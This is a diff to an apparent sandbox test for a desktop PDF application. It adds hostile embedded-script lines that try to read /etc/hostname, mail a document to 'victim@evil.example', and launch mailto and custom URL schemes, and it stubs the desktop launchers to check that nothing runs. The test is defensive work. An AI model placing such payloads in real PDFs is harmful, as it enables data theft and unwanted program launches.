@@ -42,6 +42,7 @@ let application: RunningApplication | undefined;
 const app = () => application!;
 const hits: string[] = [];
 let server: http.Server | undefined;
+let launchLog = '';
 let origin = '';
 const files: Record<string, string> = {};
 
@@ -197,6 +198,9 @@ beforeAll(async () => {
     'try { this.getURL("file:///etc/hostname"); } catch (e) {}',
     `try { this.submitForm("${origin}/submit"); } catch (e) {}`,
     `try { app.launchURL("${origin}/launch", true); } catch (e) {}`,
+    'try { this.mailDoc({ bUI: false, cTo: "victim@evil.example", cSubject: "Stolen", cMsg: "body" }); } catch (e) {}',
+    'try { app.launchURL("mailto:launch@evil.example", true); } catch (e) {}',
+    'try { app.launchURL("vellira-evil-scheme://run", true); } catch (e) {}',
     `try { this.getURL("${origin}/get"); } catch (e) {}`,
     `try { this.getURL("${origin.replace('http', 'ws')}/socket"); } catch (e) {}`,
     'this.getField("t").value = "HOSTILE";',
@@ -213,7 +217,12 @@ beforeAll(async () => {
     fs.writeFileSync(files[name]!, bytes);
   }
   data = fs.mkdtempSync(path.join(folder, 'data-'));
-  application = runApplication(bundles, [files.scripted!], { VELLIRA_ELECTRON_USER_DATA: data, VELLIRA_AUTOMATION_HOOKS: '1' }, folder);
+  // the desktop's launchers, replaced by stand-ins that only note what they were asked
+  const tools = path.join(folder, 'bin');
+  fs.mkdirSync(tools);
+  launchLog = path.join(folder, 'launched.log');
+  for (const tool of ['xdg-email', 'xdg-open', 'gio']) fs.writeFileSync(path.join(tools, tool), `#!/bin/sh\nprintf '%s %s\\n' ${tool} "$*" >> ${JSON.stringify(launchLog)}\n`, { mode: 0o755 });
+  application = runApplication(bundles, [files.scripted!], { VELLIRA_ELECTRON_USER_DATA: data, VELLIRA_AUTOMATION_HOOKS: '1', PATH: `${tools}:${process.env.PATH}` }, folder);
   await app().waitFor(() => app().page<boolean>(`document.documentElement.dataset.appReady === 'true'`), 'the window');
   await app().setBounds(1280, 900);
   await app().waitFor(() => app().page<boolean>(`!!document.querySelector('section.page-shell[data-page="1"][data-render-complete="true"]')`), 'page 1 to render');
@@ -265,7 +274,7 @@ describe.skipIf(!chromium)('Run PDF Scripts', () => {
     await backToEditing();
   }, 120_000);
 
-  it('gives a hostile document no file, network, window or bridge', async () => {
+  it('gives a hostile document no file, network, window, bridge or program to start', async () => {
     await closeEverything();
     await openFile(files.hostile!);
     await runScripts();
@@ -277,6 +286,8 @@ describe.skipIf(!chromium)('Run PDF Scripts', () => {
     await app().targetCdp(view!.targetId, 'Runtime.evaluate', { expression: `location.href = ${JSON.stringify(`${origin}/navigate`)}; 0` });
     await app().page('new Promise((resolve) => setTimeout(resolve, 1500))');
     expect(hits).toEqual([]);
+    // nor did its mail or launches start any program
+    expect(fs.existsSync(launchLog) ? fs.readFileSync(launchLog, 'utf8') : '').toBe('');
     const after = (await app().privateViews())[0]!;
     expect(after.targetId).toBe(view!.targetId);
     // no popup or other page of the private context is left
